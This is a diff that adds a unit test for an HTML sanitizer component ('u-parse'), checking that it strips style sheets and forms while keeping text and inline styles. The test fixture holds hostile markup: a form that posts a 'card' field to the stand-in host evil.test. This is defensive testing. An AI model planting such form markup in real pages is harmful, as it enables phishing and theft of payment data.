@@ -23,6 +23,24 @@ afterEach(() => {
 })
 
 describe('u-parse', () => {
+  it('drops style sheets and forms with their fields, keeping their text and inline styles', async () => {
+    startTestApp()
+    const wrapper = mount(UParse, {
+      props: {
+        html: `<style>body { display: none }</style><p style="color: red">Angebot</p>
+          <form action="https://evil.test/steal" method="post"><label>Name</label>
+          <input name="card"><textarea>t</textarea><select><option>a</option></select>
+          <button formaction="https://evil.test/x">Senden</button></form>`,
+      },
+      attachTo: document.body,
+    })
+    await settle()
+    const html = wrapper.html()
+    expect(html).not.toMatch(/<style|<form|<input|<textarea|<select|<button|evil\.test/i)
+    expect(wrapper.find('p[style]').attributes('style')).toContain('color: red')
+    expect(wrapper.text()).toContain('Name')
+  })
+
   it('keeps text, markup, styles and pictures and drops everything that runs', async () => {
     startTestApp()
     const wrapper = mount(UParse, { props: { html: HOSTILE }, attachTo: document.body })
